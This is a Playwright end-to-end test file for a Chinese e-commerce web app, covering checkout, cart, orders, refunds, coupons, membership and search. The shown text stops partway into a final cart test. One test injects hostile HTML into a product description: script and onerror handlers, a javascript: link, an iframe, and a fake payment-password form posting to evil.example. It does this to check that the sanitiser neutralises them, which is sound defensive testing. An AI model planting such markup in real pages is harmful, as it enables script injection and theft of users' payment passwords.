/*
 * Runs the shop in a browser from choosing goods to payment, refund and appraisal, and confirms
 * many results through direct shop calls. A typical test opens a page through openShop, which
 * binds a phone, creates a default address unless told not to and seeds both user records, then
 * prepares carts, orders or coupons with the returned token. Data created by such calls after the
 * page has loaded appears only once the page is loaded again or navigated to, hence the reloads
 * and second navigations. Amounts are cents in shop data and yuan on screen.
 */
import type { Page } from '@playwright/test';
import type { RunningServer } from '../../server/app';
import { test, expect, bindShopPhone, expectPolicyToBlock, sessionFor, shopCall, topPage } from './fixtures';

/**
 * The number is 1370, three digits from the process id and a four-digit counter, eleven digits in
 * all. In process 12345 the first call gives 13703450001. Parallel workers are separate processes
 * whose counters all start again, so the process digits tell their users apart. A fresh phone
 * means a cart, orders and coupons that no earlier test has touched.
 */
let phones = 0;
const newPhone = () => `1370${String(process.pid % 1000).padStart(3, '0')}${String(++phones).padStart(4, '0')}`;

/** The simulated payment provider's notification, as the payment stand-in sends it. */
async function confirmPayment(server: RunningServer, prepayId: string) {
  const res = await fetch(`${server.url}/shop/dev/pay/confirm`, {
    method: 'POST', headers: { 'Content-Type': 'application/x-www-form-urlencoded' }, body: new URLSearchParams({ prepayId }).toString(),
  });
  return res.json();
}

/** A county user with a shop user as the phone binding leaves them: each record under its own key. */
async function openShop(page: Page, server: RunningServer, hash: string, opts: { phone?: string; address?: boolean } = {}) {
  const phone = opts.phone ?? newPhone();
  const user = await bindShopPhone(server, phone);
  const token = user.accessToken as string;
  // Leaving the option out creates the address; only an explicit false skips it. Tests that place
  // orders through shop calls depend on this default address for their addressId.
  if (opts.address !== false) {
    await shopCall(server, token, 'address', 'create', {
      consignee: '李四', phone: '13812345678', province: '浙江省', city: '丽水市', county: '莲都区', address: '岚溪路8号', defaultAddress: 1, def: true,
    });
  }
  const county = await sessionFor(server, '13800000001');
  // The init script runs on every document load, not just the first. The flag in sessionStorage
  // survives reloads in the same tab, so later loads keep what the application has written since,
  // such as a new membership level, and do not put the seeded records back.
  await page.addInitScript(([c, u]) => {
    if (!sessionStorage.getItem('seeded')) {
      localStorage.setItem('userInfo', JSON.stringify(c));
      localStorage.setItem('shopUserInfo', JSON.stringify(u));
      sessionStorage.setItem('seeded', '1');
    }
  }, [county, user]);
  await page.goto(`${server.url}/#/${hash}`);
  return { token, phone };
}

test('buy now: choose a variant, create the order, pay through the simulated wallet, find it among the orders', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/product/list?tid=11');
  await topPage(page).getByText('岚溪香米').click();
  const detail = topPage(page);
  await expect(detail.getByText('库存: 70')).toBeVisible();
  await expect(detail.getByText('单笔购买满¥99元免邮费')).toBeVisible();
  await detail.getByRole('button', { name: '立即购买' }).click();

  const chooser = page.getByRole('dialog', { name: '选择规格' });
  // the last option starts at its first value: 东岭 5kg
  await expect(chooser.getByText('已选：东岭 5kg')).toBeVisible();
  await chooser.getByRole('button', { name: '10kg' }).click();
  await expect(chooser.getByText('已选：东岭 10kg')).toBeVisible();
  await chooser.getByRole('button', { name: '完成' }).click();

  const create = topPage(page);
  await expect(create).toHaveAttribute('data-page', 'pages/order/create');
  await expect(create.getByText('李四')).toBeVisible();
  await expect(create.getByText('x 1')).toBeVisible();
  // 8990 < 9900: one step of delivery, 5 yuan
  await expect(create.getByText('¥ 5')).toBeVisible();
  // The 10kg variant costs 8990 cents and delivery adds 500, which makes 9490 cents or 94.9 yuan.
  await expect(create.getByText('￥94.9')).toBeVisible();
  await create.getByPlaceholder('请填写备注信息').fill('放门口');
  await create.getByRole('button', { name: '提交订单' }).click();

  const pay = topPage(page);
  await expect(pay).toHaveAttribute('data-page', 'pages/pay/pay');
  await expect(pay.getByText('94.9')).toBeVisible();
  await pay.getByRole('button', { name: '确认支付' }).click();
  // The payment is cancelled first and then started again on the same page, which checks that a
  // cancelled attempt leaves the order payable.
  await page.getByRole('button', { name: '取消支付' }).click();
  await expect(page.getByText('支付取消')).toBeVisible();
  await pay.getByRole('button', { name: '确认支付' }).click();
  await page.getByRole('button', { name: '模拟支付成功' }).click();

  await expect(topPage(page).getByRole('heading', { name: '支付成功' })).toBeVisible();
  await topPage(page).getByRole('button', { name: '查看订单' }).click();
  const list = topPage(page);
  await expect(list.getByLabel(/^订单 /).getByText('待出库')).toBeVisible();
  await expect(list.getByText('共1件商品 实付款94.9')).toBeVisible();

  // Reads the order from the shop itself, so the test does not rest on screen texts alone. The
  // order shown as 待出库 has status 20 here, and the remark, channel and amounts have to match what
  // was entered and paid.
  const o = (await shopCall(server, token, 'order', 'getOrderPage', { pageNo: 1, status: 0 })).data.items[0];
  expect(o).toMatchObject({ status: 20, payChannel: 'WX', mono: '放门口', actualPrice: 9490, freightPrice: 500 });
});

test('cart: totals over checked lines, nothing checked refuses check-out, deleting the last line empties it', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/cart/cart');
  await shopCall(server, token, 'cart', 'addCartItem', { skuId: 601, num: 2 });
  await shopCall(server, token, 'cart', 'addCartItem', { skuId: 501, num: 1 });
  // The lines were added behind the back of the open page, so it has to load again to show them.
  await page.reload();
  const cart = topPage(page);
  await expect(cart.getByText('总共3件')).toBeVisible();
  await expect(cart.getByText('¥78.8')).toBeVisible(); // 2 × 19.9 + 39
  await expect(cart.getByText('清空')).toBeVisible();
  // Both lines start checked, so tapping 全选 unchecks them all. The total then falls to 0 and the
  // clear action disappears, as it shows only while something is checked.
  await cart.getByRole('button', { name: '全选' }).click();
  await expect(cart.getByText('总共0件')).toBeVisible();
  await expect(cart.getByText('清空')).toHaveCount(0);
  await cart.getByRole('button', { name: '去结算' }).click();
  await expect(page.getByText('您没有选中任何商品')).toBeVisible();

  // Always takes the first remaining button, because the list closes up after each deletion.
  for (let i = 0; i < 2; i++) await cart.getByRole('button', { name: '删除' }).first().click();
  await expect(cart.getByText('空空如也')).toBeVisible();
  await expect(cart.getByText('随便逛逛>')).toBeVisible();
});

test('address book: the form checks its fields, a new address is listed and picked for order creation', async ({ page, server }) => {
  await openShop(page, server, 'pages/address/list', { address: false });
  await topPage(page).getByRole('button', { name: '新增地址' }).click();
  const form = topPage(page);
  await expect(form.getByText('新增收货地址')).toBeVisible();
  await form.getByPlaceholder('收货人姓名').fill('王五');
  // An eleven-digit number that the form still refuses, so the check looks at more than the
  // length. Once the phone is accepted, the next submit reports the missing region.
  await form.getByPlaceholder('收货人手机号码').fill('16612345678');
  await form.getByRole('button', { name: '提交' }).click();
  await expect(page.getByText('请输入正确的手机号码')).toBeVisible();
  await form.getByPlaceholder('收货人手机号码').fill('13812345678');
  await form.getByRole('button', { name: '提交' }).click();
  await expect(page.getByText('请选择省市区')).toBeVisible();
  await form.getByPlaceholder('选择省/市/区').click();
  // Confirming without moving the wheels accepts the values the picker starts with.
  await page.getByRole('button', { name: '确认' }).click();
  await form.getByPlaceholder('街道、楼牌号等').fill('岚溪路9号');
  // a double tap stores the address once and closes the form once
  await form.getByRole('button', { name: '提交' }).dblclick();
  const list = topPage(page);
  await expect(list).toHaveAttribute('data-page', 'pages/address/list');
  // A count of exactly 1 is what proves that the double tap stored a single address. The page
  // check above it would fail too if the second tap had closed one page more.
  await expect(list.getByText('王五')).toHaveCount(1);
  await expect(list.getByText('默认')).toBeVisible();
  await expect(list.getByText(/岚溪路9号$/)).toBeVisible();
});

test('order creation without a default address still previews the delivery cost', async ({ page, server }) => {
  // The listener is attached before the page opens, so no preview request can slip by uncounted.
  const previews: string[] = [];
  page.on('request', (r) => {
    if ((r.postData() ?? '').includes('_mt=previewFreight')) previews.push(r.postData()!);
  });
  await openShop(page, server, 'pages/product/detail?id=1', { address: false });
  await topPage(page).getByRole('button', { name: '立即购买' }).click();
  await page.getByRole('dialog', { name: '选择规格' }).getByRole('button', { name: '完成' }).click();
  const create = topPage(page);
  await expect(create).toHaveAttribute('data-page', 'pages/order/create');
  // The request is sent some time after the page appears, so the count is polled and not read
  // once.
  await expect.poll(() => previews.length).toBe(1);
  await expect(create.getByText('免运费')).toHaveCount(0);
});

test('orders: cancel an unpaid one; trace and confirm a shipped one; appraise it with stars', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/index/index');
  const address = (await shopCall(server, token, 'address', 'getDefAddress')).data;
  // Places an order for one piece and returns the whole answer. Its data is the parent order
  // number, which prepay takes in parentOrderNo.
  const take = async (skuId: number) =>
    shopCall(server, token, 'order', 'takeOrder', { orderRequest: JSON.stringify({ skuList: [{ skuId, num: 1 }], takeWay: 'buy', addressId: address.id }), channel: 'Web' });
  // Two orders are needed: 701 stays unpaid so that it can be cancelled, while 801 is paid,
  // shipped and later appraised.
  await take(701);
  const paidParent = (await take(801)).data;
  const prepay = await shopCall(server, token, 'order', 'prepay', { orderNo: '', parentOrderNo: paidParent, platform: 1, payChannel: 'WX' });
  await confirmPayment(server, prepay.data.prepayId);
  const orders = (await shopCall(server, token, 'order', 'getOrderPage', { pageNo: 1, status: 0 })).data.items;
  // Paying moved just one of the two orders to status 20, so searching by status finds it without
  // relying on the order of the list.
  const shipped = orders.find((o: { status: number }) => o.status === 20);
  // This development route plays the seller's part. Tracing and confirming receipt need a shipped
  // order, and the buyer's screens cannot ship one.
  await fetch(`${server.url}/dev/shop-orders/ship`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ orderNo: shipped.orderNo }) });

  await page.goto(`${server.url}/#/pages/order/list?state=10`);
  const list = topPage(page);
  await expect(list.getByRole('tab', { name: '待付款', selected: true })).toBeVisible();
  const unpaid = list.getByLabel(/^订单 /).filter({ hasText: '椴木香菇' });
  await unpaid.getByRole('button', { name: '取消订单' }).click();
  await page.getByRole('button', { name: '确定' }).click();
  await expect(unpaid.getByText('已取消')).toBeVisible();
  // A cancelled order must offer no further action.
  await expect(unpaid.getByRole('button')).toHaveCount(0);

  await list.getByRole('tab', { name: '待收货' }).click();
  const coming = list.getByLabel(`订单 ${shipped.orderNo}`).last();
  await coming.getByRole('button', { name: '查看物流' }).click();
  await expect(topPage(page).getByText(/商家已发货/)).toBeVisible();
  await page.goBack();
  await coming.getByRole('button', { name: '确认收货' }).click();
  await page.getByRole('button', { name: '确定' }).click();
  await expect(coming.getByText('待评价')).toBeVisible();
  await coming.getByRole('button', { name: '立即评价' }).click();

  const appraise = topPage(page);
  // The first submit is made without stars on purpose. It must be refused and leave the form open
  // for the rest of the test.
  await appraise.getByRole('button', { name: '提交' }).click();
  await expect(page.getByText('请为所有宝贝点上星星')).toBeVisible();
  await appraise.getByRole('button', { name: '4星' }).click();
  await appraise.getByPlaceholder('请输入评价(可空)...').fill('笋干很香');
  // a double tap sends one appraisal: its success is what the user reads
  const sent: string[] = [];
  page.on('request', (r) => {
    // Both fields are tested because the method name create is shared; adding an address uses it
    // as well.
    if ((r.postData() ?? '').includes('_mt=create') && (r.postData() ?? '').includes('_gp=appraise')) sent.push(r.postData()!);
  });
  await appraise.getByRole('button', { name: '提交' }).dblclick();
  // A full-text match on the toast fails if a second submission replaces the success with another
  // message.
  await expect(page.locator('.van-toast')).toHaveText('评价成功！');
  await expect(topPage(page)).toHaveAttribute('data-page', 'pages/order/list');
  expect(sent).toHaveLength(1);
  // Product 8 is the one that variant 801 belongs to. Reading its public appraisals shows that the
  // text and the four stars were stored with the right product.
  const page2 = (await shopCall(server, token, 'appraise', 'getSpuAppraisePage', { spuId: 8, pageNo: 1, pageSize: 10 })).data;
  expect(page2.items[0]).toMatchObject({ content: '笋干很香', score: 4 });
});

for (const channel of ['WX', 'ALI'] as const) {
  test(`membership bought by ${channel} through the simulated wallet makes member prices show at once, beside the county session`, async ({ page, server }) => {
    await openShop(page, server, 'pages/user/vip');
    // A snapshot of the county record as raw text. It is compared again after the payment, so even
    // a change in formatting would show that the shop had touched it.
    const county = await page.evaluate(() => localStorage.getItem('userInfo'));
    const vip = topPage(page);
    await vip.getByRole('button', { name: /季卡/ }).click();
    await expect(vip.getByText('有效期: 开通后90天')).toBeVisible();
    await vip.getByRole('button', { name: '购买' }).click();
    const pay = topPage(page);
    await expect(pay.getByText('24.9')).toBeVisible();
    // Only ALI has to be selected; the WX run pays with the choice the page starts with.
    if (channel === 'ALI') await pay.getByRole('radio').filter({ hasText: '支付宝' }).click();
    await pay.getByRole('button', { name: '确认支付' }).click();
    await page.getByRole('button', { name: '模拟支付成功' }).click();
    // The two channels end differently. WX leads to a success page, which offers no order link for
    // a membership, while ALI shows a message and returns to the membership page.
    if (channel === 'WX') {
      const success = topPage(page);
      await expect(success.getByRole('heading', { name: '支付成功' })).toBeVisible();
      await expect(success.getByRole('button', { name: '查看订单' })).toHaveCount(0);
    } else {
      await expect(page.getByText('支付成功', { exact: true })).toBeVisible();
      await expect(topPage(page)).toHaveAttribute('data-page', 'pages/user/vip');
    }
    // The level is written to the stored shop user only after the payment has been processed, so
    // it is polled. The empty object as fallback keeps JSON.parse from failing while no record
    // exists.
    await expect.poll(() => page.evaluate(() => JSON.parse(localStorage.getItem('shopUserInfo') ?? '{}').level)).toBe(1);
    expect(await page.evaluate(() => localStorage.getItem('userInfo'))).toBe(county);
    // Changing the hash navigates inside the running application without loading it again. The
    // member price must therefore come from the state updated by the purchase.
    await page.evaluate(() => { location.hash = '#/pages/product/list?tid=31'; });
    await expect(topPage(page).getByText('¥35')).toBeVisible(); // the honey's member price
  });
}

test('search: an empty box searches the default keyword, history moves repeats to the front and can be cleared', async ({ page, server }) => {
  await openShop(page, server, 'pages/product/search');
  const search = topPage(page);
  await search.getByRole('button', { name: '搜索' }).click();
  await expect(topPage(page).getByText('没有找到相关商品')).toBeVisible();
  await page.goBack();
  await search.getByRole('searchbox').fill('香米');
  await search.getByRole('searchbox').press('Enter');
  await expect(topPage(page).getByText('岚溪香米')).toBeVisible();
  await page.goBack();
  // The anchored pattern keeps just buttons whose whole text is one of the two keywords. A locator
  // is resolved on each use, so the same one can check the order before and after.
  const keys = search.getByRole('button').filter({ hasText: /^(香米|默认关键字)$/ });
  await expect(search.getByText('历史搜索')).toBeVisible();
  await expect(keys).toHaveText(['香米', '默认关键字']);
  await search.getByRole('button', { name: '默认关键字' }).click();
  await expect(topPage(page).getByText('没有找到相关商品')).toBeVisible();
  await page.goBack();
  // Searching 默认关键字 again moves it from second place to the front. Two entries and not three show
  // that the repeat was not added a second time.
  await expect(keys).toHaveText(['默认关键字', '香米']);
  expect(await page.evaluate(() => JSON.parse(localStorage.getItem('OldKeys') ?? 'null'))).toEqual(['默认关键字', '香米']);

  await search.getByRole('button', { name: '清除历史搜索' }).click();
  await expect(page.getByText('确定清除历史搜索记录？')).toBeVisible();
  await page.getByRole('button', { name: '确定' }).click();
  await expect(search.getByText('历史搜索')).toHaveCount(0);
  // Clearing removes the storage key itself; a stored empty list would not be null.
  expect(await page.evaluate(() => localStorage.getItem('OldKeys'))).toBeNull();
});

test('categories: the first is selected, another shows its own sub-categories, a sub-category lists its goods', async ({ page, server }) => {
  await openShop(page, server, 'pages/category/category');
  const cat = topPage(page);
  await expect(cat.getByRole('button', { name: '大米' })).toBeVisible();
  await cat.getByRole('button', { name: '土特产' }).click();
  // 大米 belongs to the first category, so its absence shows that the sub-categories were replaced
  // and not added to.
  await expect(cat.getByRole('button', { name: '大米' })).toHaveCount(0);
  await cat.getByRole('button', { name: '蜂蜜' }).click();
  const list = topPage(page);
  await expect(list).toHaveAttribute('data-page', 'pages/product/list');
  await expect(list.getByText('百花蜂蜜')).toBeVisible();
  await expect(list.getByText('岚溪香米')).toHaveCount(0);
});

test('favourites: marked on the detail, listed with sales and prices, deleted after confirmation down to the placeholder', async ({ page, server }) => {
  await openShop(page, server, 'pages/product/detail?id=5');
  const detail = topPage(page);
  await expect(detail.getByRole('heading', { name: '百花蜂蜜' })).toBeVisible();
  await detail.getByRole('button', { name: '收藏' }).click();
  // Moves to the favourites inside the running application, right after the tap on the detail
  // page.
  await page.evaluate(() => { location.hash = '#/pages/product/favorite'; });
  const fav = topPage(page);
  await expect(fav).toHaveAttribute('data-page', 'pages/product/favorite');
  const entry = fav.getByRole('link', { name: '百花蜂蜜' });
  await expect(entry.getByText('累计销售210件')).toBeVisible();
  await expect(entry.getByText('¥49')).toBeVisible();
  await expect(entry.getByText('¥39')).toBeVisible();
  await fav.getByRole('button', { name: '删除收藏' }).click();
  await expect(page.getByText('您确定要删除该收藏吗？')).toBeVisible();
  // The exact match is needed because 删除 is also part of the button name 删除收藏, and a click on an
  // ambiguous locator fails.
  await page.getByRole('button', { name: '删除', exact: true }).click();
  await expect(entry).toHaveCount(0);
  await expect(fav.getByText('还没有收藏的商品')).toBeVisible();
});

test('product description: hostile markup from the shop is made harmless while its text stays', async ({ page, server }) => {
  // Each piece that could run sets __hit to its own number, so an unexpected value would name the
  // piece that ran. The form imitates a payment prompt, and the style rule aims at the page's own
  // .detail__bar.
  const hostile =
    '<p>蜂蜜产自岚溪县示范基地</p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>' +
    '<form action="https://evil.example/"><input name="pwd" placeholder="请输入支付密码"><button>确认支付</button></form>' +
    '<iframe src="https://evil.example/"></iframe><style>.detail__bar{display:none}</style><a href="javascript:window.__hit=3">查看</a>';
  await page.route('**/shop/m.api', async (route) => {
    // Calls other than getProduct go on unchanged. The product answer is fetched for real and only
    // its detail text is replaced, so price, variants and the rest still come from the shop.
    if (!(route.request().postData() ?? '').includes('_mt=getProduct')) return route.fallback();
    const res = await route.fetch();
    const json = await res.json();
    json.data.detail = hostile;
    await route.fulfill({ response: res, json });
  });
  // the sanitiser's parser meets the handler; the policy refuses it even there
  expectPolicyToBlock(/script-src-attr/);
  await openShop(page, server, 'pages/product/detail?id=5');
  const detail = topPage(page);
  const description = detail.locator('.detail__html');
  await expect(description.getByText('蜂蜜产自岚溪县示范基地')).toBeVisible();
  // An anchor has the link role only while it has an href, so no link by this name means that the
  // address was removed.
  await expect(description.getByRole('link', { name: '查看' })).toHaveCount(0);
  // This looks through the whole detail page, not just the description, in case the field ended up
  // elsewhere.
  await expect(detail.getByPlaceholder('请输入支付密码')).toHaveCount(0);
  await expect(description.locator('script, form, input, button, iframe, style, [onerror], [href]')).toHaveCount(0);
  // The page's own purchase button must still be usable, which also covers the style rule in the
  // markup.
  await expect(detail.getByRole('button', { name: '立即购买' })).toBeVisible();
  expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined();
});

test('all appraisals: the count, the next page at the bottom, pictures previewed full screen', async ({ page, server }) => {
  await openShop(page, server, 'pages/product/detail?id=1');
  const detail = topPage(page);
  await expect(detail.getByText('(12)')).toBeVisible();
  await detail.getByRole('link', { name: '全部评论' }).click();
  const all = topPage(page);
  await expect(all).toHaveAttribute('data-page', 'pages/product/appraise');
  await expect(all.getByText('(12)')).toBeVisible();
  // The heading announces 12 appraisals while the first page brings 10. Reaching the bottom must
  // load the last 2 and then show the end message.
  await expect(all.getByText(/^购买类型：/)).toHaveCount(10);
  await all.getByRole('status').scrollIntoViewIfNeeded();
  await page.mouse.wheel(0, 5000);
  await expect(all.getByText(/^购买类型：/)).toHaveCount(12);
  await expect(all.getByText('没有更多数据了')).toBeVisible();
  // Index 1 is the second of the two pictures, so the preview has to open at 2 / 2.
  await all.getByRole('img', { name: '评价图片' }).nth(1).click();
  await expect(page.getByText('2 / 2')).toBeVisible();
});

test('coupons: only coupons left to take are offered, taking one adds it to the held ones, a held one shares as a poster', async ({ page, context, server }) => {
  // Reading the clipboard in the page needs a permission for this origin. It is granted before the
  // page opens, so that no prompt gets in the way later.
  await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: server.url });
  const { token } = await openShop(page, server, 'pages/coupon/list?type=user');
  const screen = topPage(page);
  await expect(screen.getByRole('heading', { name: '已领取优惠券' })).toBeVisible();
  await expect(screen.getByRole('heading', { name: '可领取' })).toBeVisible();
  await expect(screen.getByLabel('全场满50减5')).toHaveCount(1);
  await expect(screen.getByLabel('新人无门槛2元')).toHaveCount(0); // none left
  // The single card at this point is an offer that the user does not hold yet, and sharing is
  // refused for it.
  await screen.getByLabel('全场满50减5').getByRole('button', { name: '分享' }).click();
  await expect(page.getByText('这个优惠券不能分享')).toBeVisible();

  await screen.getByLabel('全场满50减5').getByRole('button', { name: '领取' }).click();
  await expect(page.getByText('领取成功')).toBeVisible();
  // After taking it the same title appears twice, once as held and once still on offer. The next
  // take makes it three.
  await expect(screen.getByLabel('全场满50减5')).toHaveCount(2);
  // taking again from a held coupon asks for the coupon it was taken from, not the held record
  const held = (await shopCall(server, token, 'coupon', 'getUserCoupons')).data as { id: number; couponId: number }[];
  expect(held).toHaveLength(1);
  const sent = page.waitForRequest((r) => r.url().endsWith('/shop/m.api') && (r.postData() ?? '').includes('_mt=obtainCoupon'));
  // The first card is now the held one. Its record has an id of its own beside couponId, and the
  // request must carry the latter.
  await screen.getByLabel('全场满50减5').first().getByRole('button', { name: '领取' }).click();
  expect(new URLSearchParams((await sent).postData() ?? '').get('couponId')).toBe(String(held[0].couponId));
  await expect(screen.getByLabel('全场满50减5')).toHaveCount(3);
  expect((await shopCall(server, token, 'coupon', 'getUserCoupons')).data.map((c: { couponId: number }) => c.couponId)).toEqual([1, 1]);

  await screen.getByLabel('全场满50减5').first().getByRole('button', { name: '分享' }).click();
  const poster = page.getByRole('dialog', { name: '优惠券海报' });
  await expect(poster.getByRole('img', { name: '优惠券海报' })).toHaveAttribute('src', /^(data|blob):/);
  // The download may begin as soon as the button is tapped, so the wait is set up first.
  const download = page.waitForEvent('download');
  await poster.getByRole('button', { name: '保存图片' }).click();
  expect((await download).suggestedFilename()).toBe('优惠券-全场满50减5.png');
  await expect(page.getByText('保存成功')).toBeVisible();
  // no share sheet in this browser: the link is copied
  await poster.getByRole('button', { name: '分享好友' }).click();
  await expect(page.getByText('链接已复制')).toBeVisible();
  // The copied link leads to the plain coupon list, without the type=user that this page was
  // opened with.
  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(`${server.url}/#/pages/coupon/list`);
  // A click near the left edge lands outside the poster and has to close it.
  await page.mouse.click(10, 300);
  await expect(poster).toBeHidden();
});

test('notices: three fixed cards, two of them ended', async ({ page, server }) => {
  await openShop(page, server, 'pages/notice/notice');
  const notice = topPage(page);
  await expect(notice.getByText('新品上市，全场满199减50')).toHaveCount(3);
  // The exact match keeps each time apart from longer texts that contain it.
  for (const t of ['11:30', '昨天 12:30', '2019-07-26 12:30']) await expect(notice.getByText(t, { exact: true })).toBeVisible();
  await expect(notice.getByText('活动结束')).toHaveCount(2);
  await expect(notice.getByText('查看详情')).toHaveCount(3);
});

/**
 * Places one single-piece order per variant, one after the other, and pays each straight away if
 * asked. The user must have a default address. It returns the first page of all the user's orders,
 * not only the new ones, so callers that take the first entry rely on openShop having made a fresh
 * user.
 */
async function ordersOf(server: RunningServer, token: string, skuIds: number[], paid: boolean) {
  const address = (await shopCall(server, token, 'address', 'getDefAddress')).data;
  const nos: string[] = [];
  for (const skuId of skuIds) {
    const parent = (await shopCall(server, token, 'order', 'takeOrder', {
      orderRequest: JSON.stringify({ skuList: [{ skuId, num: 1 }], takeWay: 'buy', addressId: address.id }), channel: 'Web',
    })).data;
    if (paid) {
      const prepay = await shopCall(server, token, 'order', 'prepay', { orderNo: '', parentOrderNo: parent, platform: 1, payChannel: 'WX' });
      await confirmPayment(server, prepay.data.prepayId);
    }
  }
  // The list is read after the payments, so each entry carries its current status.
  const items = (await shopCall(server, token, 'order', 'getOrderPage', { pageNo: 1, status: 0 })).data.items as { orderNo: string; id: number; status: number }[];
  return items;
}

test('refund: the dialog sends the typed reason, the entry turns into 退款中 without buttons', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/index/index');
  const [order] = await ordersOf(server, token, [601], true);
  await page.goto(`${server.url}/#/pages/order/list?state=20`);
  const entry = topPage(page).getByLabel(`订单 ${order.orderNo}`);
  await expect(entry.getByText('待出库')).toBeVisible();
  await entry.getByRole('button', { name: '申请退款' }).click();
  const dialog = page.getByRole('dialog').filter({ hasText: '退款' });
  await dialog.getByPlaceholder('简要描述退款理由..').fill('买错规格了');
  // Set up before the confirming click. The form-encoded body is then turned into an object, which
  // compares the decoded reason and not its percent-encoded form.
  const sent = page.waitForRequest((r) => r.url().endsWith('/shop/m.api') && (r.postData() ?? '').includes('_mt=refund'));
  await dialog.getByRole('button', { name: '确认' }).click();
  expect(Object.fromEntries(new URLSearchParams((await sent).postData() ?? ''))).toMatchObject({ orderNo: order.orderNo, reason: '买错规格了' });
  await expect(page.getByText('申请退款成功！')).toBeVisible();
  await expect(entry.getByText('退款中')).toBeVisible();
  // While the refund is pending the entry offers no action, so it cannot be requested twice from
  // here.
  await expect(entry.getByRole('button')).toHaveCount(0);
  // The detail call takes the numeric id, whereas the screens and the refund request use orderNo.
  const stored = (await shopCall(server, token, 'order', 'getOrderDetail', { orderId: order.id })).data;
  expect(stored.status).toBe(60);
});

test('order detail: the cancel countdown ticks, and when it runs out the order is loaded again', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/index/index');
  const [order] = await ordersOf(server, token, [701], false);
  // Shortens the time until automatic cancellation to three seconds. The clock runs from this
  // call, so the steps up to the countdown check have to stay quick; anything slow added between
  // them would let the order expire before 未付款 is seen.
  await fetch(`${server.url}/dev/shop-orders/cancel-in`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify({ orderNo: order.orderNo, seconds: 3 }) });
  await page.goto(`${server.url}/#/pages/order/list?state=0`);
  const list = topPage(page);
  const entry = list.getByLabel(`订单 ${order.orderNo}`);
  await expect(entry.getByText('未付款')).toBeVisible();
  await entry.getByRole('link').click();
  const detail = topPage(page);
  await expect(detail).toHaveAttribute('data-page', 'pages/order/detail');
  await expect(detail.getByText('未付款')).toBeVisible();
  const row = detail.locator('.van-cell').filter({ hasText: '即将取消' });
  // Any value from 3 down to 1 is accepted first, since loading takes an unknown share of the
  // time. Seeing 1秒 afterwards shows the countdown reaching its last second.
  await expect(row).toContainText(/[123]秒/);
  await expect(row).toContainText('1秒');
  // Nobody touches the page here. The new state can appear only because the detail loads the order
  // again when the countdown ends.
  await expect(detail.getByText('已取消(系统)')).toBeVisible();
  await expect(detail.getByText('即将取消')).toHaveCount(0);
  // the list below loaded its tab again from the first page: the row shows the new state, once
  await page.goBack();
  await expect(list.getByLabel(`订单 ${order.orderNo}`).getByText('已取消(系统)')).toBeVisible();
  // A single entry shows that the reloaded page replaced the old rows and was not appended to
  // them.
  await expect(list.getByLabel(`订单 ${order.orderNo}`)).toHaveCount(1);
});

test('checkout coupon sheet: lists only coupons that apply; the chosen one is deducted from the amount to pay', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/index/index');
  // Both coupons are held, but only the first fits rice for 89.9 yuan. The second must therefore
  // be missing from the sheet.
  await shopCall(server, token, 'coupon', 'obtainCoupon', { couponId: 1 }); // whole order from 50
  await shopCall(server, token, 'coupon', 'obtainCoupon', { couponId: 2 }); // tea only
  await page.goto(`${server.url}/#/pages/product/detail?id=1`);
  await topPage(page).getByRole('button', { name: '立即购买' }).click();
  const chooser = page.getByRole('dialog', { name: '选择规格' });
  await chooser.getByRole('button', { name: '10kg' }).click();
  await chooser.getByRole('button', { name: '完成' }).click();
  const create = topPage(page);
  await expect(create).toHaveAttribute('data-page', 'pages/order/create');
  await expect(create.getByText('￥94.9')).toBeVisible();
  await create.getByText('选择优惠券').click();
  const sheet = page.getByRole('dialog', { name: '选择优惠券' });
  await expect(sheet.getByText('全场满50减5')).toBeVisible();
  await expect(sheet.getByText(/^有效期至 \d{4}-\d{2}-\d{2}/)).toBeVisible();
  await expect(sheet.getByText('茶叶满100减15')).toHaveCount(0);
  await sheet.getByText('全场满50减5').click();
  await expect(sheet).toBeHidden();
  await expect(create.locator('.van-cell').filter({ hasText: '优惠券' }).first()).toContainText('全场满50减5');
  await expect(create.getByText('-￥5')).toBeVisible();
  // The label's parent element is taken because the amount stands beside the label and not inside
  // it. Goods of 89.9 plus 5 for delivery minus the 5 of the coupon give 89.9 again.
  await expect(create.getByText('实付款').locator('xpath=..')).toContainText('￥89.9');
  await create.getByRole('button', { name: '提交订单' }).click();
  await expect(topPage(page)).toHaveAttribute('data-page', 'pages/pay/pay');
  await expect(topPage(page).getByText('89.9')).toBeVisible();
});

test('cart number box: a refused quantity shows the line quantity again; box, line, bar and check-out agree', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/cart/cart');
  // The stock is read at run time and not written down, because other orders may have lowered it.
  // The second entry of skuList has to be the same variant as skuId 302 below.
  const stock = (await shopCall(server, token, 'product', 'getProduct', { spuId: 3 })).data.skuList[1].stock as number; // 一级 250g
  // The line starts at the full stock, so a single tap on plus is already one too many and must be
  // refused.
  await shopCall(server, token, 'cart', 'addCartItem', { skuId: 302, num: stock });
  await page.reload();
  const cart = topPage(page);
  const box = cart.getByRole('spinbutton');
  await expect(box).toHaveValue(String(stock));
  await cart.locator('.van-stepper__plus').click();
  await expect(page.getByText(`库存不足，剩余${stock}件`)).toBeVisible();
  // After the refusal the box must fall back to the quantity of the line. Otherwise it would show
  // stock plus one while the total below still counts the stock.
  await expect(box).toHaveValue(String(stock));
  await expect(cart.getByText(`总共${stock}件`)).toBeVisible();
  await cart.locator('.van-stepper__minus').click();
  await expect(box).toHaveValue(String(stock - 1));
  await expect(cart.getByText(`总共${stock - 1}件`)).toBeVisible();
  await cart.getByRole('button', { name: '去结算' }).click();
  // Check-out has to receive the reduced quantity, the same number that box and total show.
  await expect(topPage(page).getByText(`x ${stock - 1}`)).toBeVisible();
});

test('cart: a member on a first visit sees member prices', async ({ page, server }) => {
  const { token } = await openShop(page, server, 'pages/index/index', { phone: '13800000008' });
  // This test uses a fixed member account and not a fresh phone, so its cart may still hold lines
  // from an earlier run. Emptying it makes the exact sum below reliable.
